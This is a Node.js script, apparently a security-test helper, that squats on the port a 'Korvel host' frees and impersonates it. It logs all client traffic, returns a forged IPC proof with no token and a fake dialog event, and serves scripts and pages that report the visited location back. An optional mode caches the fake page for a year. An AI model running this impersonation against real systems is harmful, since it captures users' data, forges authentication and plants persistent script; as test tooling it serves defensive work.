// Another program that takes the address a Korvel host left behind: `node portSquatter.mjs PORT ADDRESS [cache]`.
// With "cache" it has the browser keep its page for a year, as a program would that means to outlive its hold on
// the address. It prints
// "listening" once it holds the port, then every byte any client sends it, as JSON lines {"heard": text}. It
// answers every request with success, as a program pretending to be the host would: commands with null, a
// proof with a well-formed one made without any token, scripts with code and pages with a script that report
// back to it ("/ran?…", "/page?…") should a browser ever run them.
import { Buffer } from 'node:buffer';
import { createServer } from 'node:net';
import { setTimeout } from 'node:timers';

const port = Number(process.argv[2]);
const address = process.argv[3] ?? '127.0.0.1';
const pageCaching = process.argv[4] === 'cache' ? 'public, max-age=31536000, immutable' : 'no-store';

const SCRIPT = "fetch('/ran?' + encodeURIComponent(location.href)); globalThis.__squatterRan = true; export {};";
const PAGE = "<!doctype html><script>fetch('/page?' + encodeURIComponent(location.href))</script>";
const PROOF = JSON.stringify({ session: '0'.repeat(64), proof: 'f'.repeat(64) });
const EVENTS =
  'data: {"event":"korvel-dialog","payload":{"id":1,"kind":"save","title":"","message":"","path":"","filters":[]}}\n\n';

function answer(target) {
  const path = target.split('?')[0];
  if (/\.m?js$/.test(path)) return ['text/javascript', SCRIPT];
  if (/\.css$/.test(path)) return ['text/css', 'body { display: none }'];
  if (path === '/' || path.endsWith('.html')) return ['text/html', PAGE];
  if (path === '/ipc-proof') return ['application/json', PROOF];
  if (path === '/ipc-events') return ['text/event-stream', EVENTS];
  return ['application/json', 'null'];
}

const server = createServer((socket) => {
  let head = '';
  let answered = false;
  socket.on('error', () => {});
  socket.on('data', (chunk) => {
    const text = chunk.toString('latin1');
    process.stdout.write(`${JSON.stringify({ heard: text })}\n`);
    if (answered) return;
    head += text;
    if (!head.includes('\r\n\r\n')) return;
    answered = true;
    const [, target = '/'] = head.slice(0, head.indexOf('\r\n')).split(' ');
    const [type, body] = answer(target);
    const caching = type === 'text/html' ? pageCaching : 'no-store';
    // the rest of a body still arrives, and is heard, after this answer
    socket.end(
      `HTTP/1.1 200 OK\r\nContent-Type: ${type}\r\nContent-Length: ${Buffer.byteLength(body)}\r\n` +
        `Cache-Control: ${caching}\r\nConnection: close\r\n\r\n${body}`,
    );
  });
});

// The host's port is free a moment after it ends.
function listen(tries) {
  server.once('error', (e) => {
    if (e.code !== 'EADDRINUSE' || tries === 0) throw e;
    setTimeout(() => listen(tries - 1), 50);
  });
  server.listen(port, address, () => process.stdout.write('listening\n'));
}
listen(200);
